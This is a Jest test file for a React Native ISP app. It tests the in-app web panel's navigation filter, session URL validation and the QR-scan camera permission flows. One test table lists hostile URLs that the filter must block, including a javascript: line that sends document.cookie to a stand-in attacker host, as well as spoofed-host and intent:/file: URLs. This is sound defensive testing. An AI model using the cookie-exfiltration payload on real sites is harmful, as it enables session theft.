import { createRef } from 'react';

import { camera } from '../../test/camera_state';
import { fixturePanelForFile, fixtureUrl, storeSignedIn } from '../../test/panel_fixture';
import { act, fireEvent, renderApp, renderTab, screen, waitFor } from '../../test/render';
import { Lang } from '../core/texts';
import { PanelScreen, sessionUrl, type PanelScreenState } from './panel';
import { firstText } from './scan';

const { goBack } = jest.requireMock('react-native-webview') as { goBack: jest.Mock };
const { launch } = jest.requireMock('../platform/launcher') as { launch: jest.Mock };

const panel = fixturePanelForFile();
beforeEach(() => {
  goBack.mockClear();
  Lang.set('en');
});

// the home screen's handle on the tab, as its back handling holds it
const handle = createRef<PanelScreenState>();
function PanelTab() {
  return <PanelScreen ref={handle} />;
}

const back = () => act(() => handle.current!.back());

describe('Full panel', () => {
  test('back with no page, with history and without history', async () => {
    storeSignedIn([]);
    panel().on('POST', '/web-session', {
      body: { ok: true, url: 'http://127.0.0.1:1/web/enter?ticket=t' },
    });
    await renderTab(PanelTab);
    expect(await back()).toBe(false);

    await fireEvent.press(screen.getByRole('button', { name: /Full panel/ }));
    const view = await screen.findByTestId('web-view');
    expect(view.props.source).toEqual({ uri: 'http://127.0.0.1:1/web/enter?ticket=t' });
    expect(
      panel()
        .requests('/web-session')
        .map((s) => s.body),
    ).toEqual(['{}']);

    await act(() => view.props.onNavigationStateChange({ canGoBack: true }));
    expect(await back()).toBe(true);
    expect(goBack).toHaveBeenCalledTimes(1);
    expect(screen.getByTestId('web-view')).toBeTruthy();

    await act(() => view.props.onNavigationStateChange({ canGoBack: false }));
    expect(await back()).toBe(true);
    await screen.findByText('Open the web panel for everything else');
    expect(await back()).toBe(false);
  });

  test("the view stays on the web session's and the account's origins; the rest goes to the system or nowhere", async () => {
    storeSignedIn([]);
    panel().on('POST', '/web-session', {
      body: { ok: true, url: 'https://panel.example/web/enter?ticket=t' },
    });
    await renderTab(PanelTab);
    await fireEvent.press(screen.getByRole('button', { name: /Full panel/ }));
    const view = await screen.findByTestId('web-view');
    // the library's own list would open what it does not know (intent:, market:) by itself
    expect(view.props.originWhitelist).toEqual(['*']);
    const account = fixtureUrl();
    const cases: [string, boolean | undefined, boolean, boolean][] = [
      ['https://panel.example/web/clients', true, true, false],
      [`${account}/web/clients/1`, true, true, false],
      ['https://panel.example.evil.test/web', true, false, true],
      ['https://panel.example@evil.test/web', undefined, false, true],
      ['http://panel.example/web/clients', true, false, true],
      ['tel:01711000000', true, false, true],
      ['javascript:fetch("//evil.test?"+document.cookie)', true, false, false],
      ['intent://scan/#Intent;scheme=zxing;end', true, false, false],
      ['file:///sdcard/', false, false, false],
      ['https://maps.example/embed', false, true, false],
    ];
    const seen = cases.map(([url, isTopFrame]) => {
      launch.mockClear();
      const follow = view.props.onShouldStartLoadWithRequest({ url, isTopFrame });
      return [url, isTopFrame, follow, launch.mock.calls.length > 0];
    });
    expect(seen).toEqual(cases);
  });

  test('a failed web session leaves the intro usable; taps during a request do nothing', async () => {
    storeSignedIn([]);
    panel().on('POST', '/web-session', {
      status: 500,
      body: { ok: false, message: 'Panel busy' },
      delayMs: 200,
    });
    await renderTab(PanelTab);
    const button = screen.getByRole('button', { name: /Full panel/ });
    await fireEvent.press(button);
    await fireEvent.press(screen.getByRole('button', { name: /Full panel/ }));
    await screen.findByText('Panel busy');
    expect(panel().requests('/web-session')).toHaveLength(1);
    await fireEvent.press(screen.getByRole('button', { name: /Full panel/ }));
    await waitFor(() => expect(panel().requests('/web-session')).toHaveLength(2));
    expect(screen.queryByTestId('web-view')).toBeNull();
  });

  test('three taps in one frame mint one ticket', async () => {
    storeSignedIn([]);
    panel().on('POST', '/web-session', {
      body: { ok: true, url: 'http://127.0.0.1:1/web/enter?ticket=t' },
      delayMs: 100,
    });
    await renderTab(PanelTab);
    // three presses before React renders again: the handler is called three times in one go
    const press = screen.getByRole('button', { name: /Full panel/ }).props.onClick as () => void;
    await act(async () => {
      press();
      press();
      press();
    });
    await screen.findByTestId('web-view');
    expect(panel().requests('/web-session')).toHaveLength(1);
  });

  test.each([
    ['http://panel.test/web/enter?t=1', 'http://panel.test/web/enter?t=1'],
    ['https://panel.test', 'https://panel.test/'],
    ['/web/enter', null],
    ['javascript:alert(1)', null],
    [null, null],
  ])('the web session URL %p is used as %p', (url, used) => {
    if (used === null) expect(() => sessionUrl(url)).toThrow();
    else expect(sessionUrl(url)).toBe(used);
  });
});

describe('QR scan', () => {
  test.each([
    [[{ data: '' }, { data: null }, { data: 'demo' }, { data: 'other' }], 'demo'],
    [[{ data: '' }], null],
    [[], null],
    [[{ data: ' spaced ' }], ' spaced '],
  ])('codes %j give %p', (codes, text) => {
    expect(firstText(codes)).toBe(text);
  });

  test('the first code returns once: the ISP it names opens its login at the scanned address', async () => {
    panel().on('GET', '/resolve', {
      body: {
        ok: true,
        isp: { code: 'north', name: 'Northern Link', url: 'http://directory.example' },
      },
    });
    await renderApp();
    await fireEvent.press(screen.getByRole('button', { name: /Scan QR/ }));
    const view = await screen.findByTestId('camera');
    await act(() => view.props.onBarcodeScanned({ data: '' }));
    expect(screen.getByTestId('camera')).toBeTruthy();
    const code = JSON.stringify({ isp: 'north', url: 'http://10.0.0.9/north' });
    await act(() => {
      view.props.onBarcodeScanned({ data: code });
      view.props.onBarcodeScanned({ data: code });
    });
    await screen.findByText('Northern Link');
    // the address line, and the warning that the directory names another one
    expect(screen.getAllByText('http://10.0.0.9/north')).toHaveLength(2);
    expect(screen.getByText('http://directory.example')).toBeTruthy();
    expect(
      panel()
        .requests('/resolve')
        .map((s) => s.url),
    ).toEqual(['/api/app/resolve?code=north']);
    expect(screen.getByDisplayValue('north', { includeHiddenElements: true })).toBeTruthy();
  });

  test('the camera is asked for once by itself; after a refusal only the button asks again', async () => {
    camera.permission = { granted: false, canAskAgain: true };
    camera.request.mockClear();
    // a refusal that may be asked again comes back as a new permission object
    camera.request.mockImplementation(() => {
      camera.permission = { granted: false, canAskAgain: true };
    });
    try {
      await renderApp();
      await fireEvent.press(screen.getByRole('button', { name: /Scan QR/ }));
      await screen.findByText(/The camera is needed to scan the setup QR code/);
      await fireEvent.press(screen.getByRole('button', { name: 'Allow the camera' }));
      expect(camera.request).toHaveBeenCalledTimes(2);
    } finally {
      camera.permission = { granted: true, canAskAgain: true };
      camera.request.mockReset();
    }
  });

  test('a camera refused at the button says so and where to allow it, in both languages', async () => {
    camera.permission = { granted: false, canAskAgain: true, status: 'undetermined' };
    camera.request.mockClear();
    camera.request.mockImplementation(async () => {
      // the first, asked by itself, is left open; the button's is refused
      if (camera.request.mock.calls.length > 1) {
        camera.answer({ granted: false, canAskAgain: true, status: 'denied' });
      }
    });
    try {
      await renderApp();
      await fireEvent.press(screen.getByRole('button', { name: /Scan QR/ }));
      await screen.findByText(/The camera is needed to scan the setup QR code/);
      await fireEvent.press(screen.getByRole('button', { name: 'Allow the camera' }));
      expect(
        await screen.findByText(
          "The camera was refused. Allow it in the phone's settings: Apps → VORELLA → Permissions → Camera, or go back and type the ISP code.",
        ),
      ).toBeTruthy();
      expect(screen.queryByText(/The camera is needed/)).toBeNull();
      await act(() => Lang.set('bn'));
      expect(screen.getByText(/^ক্যামেরার অনুমতি দেওয়া হয়নি। ফোনের সেটিংসে/)).toBeTruthy();
    } finally {
      camera.permission = { granted: true, canAskAgain: true };
      camera.request.mockReset();
    }
  });

  test('a camera refused for good says so and offers a way back', async () => {
    camera.permission = { granted: false, canAskAgain: false, status: 'denied' };
    try {
      await renderApp();
      await fireEvent.press(screen.getByRole('button', { name: /Scan QR/ }));
      await screen.findByText(/^The camera was refused\. Allow it in the phone's settings/);
      expect(screen.queryByRole('button', { name: 'Allow the camera' })).toBeNull();
      await fireEvent.press(screen.getByRole('button', { name: 'Go back' }));
      await screen.findByText('Enter your ISP code or domain');
    } finally {
      camera.permission = { granted: true, canAskAgain: true };
    }
  });
});
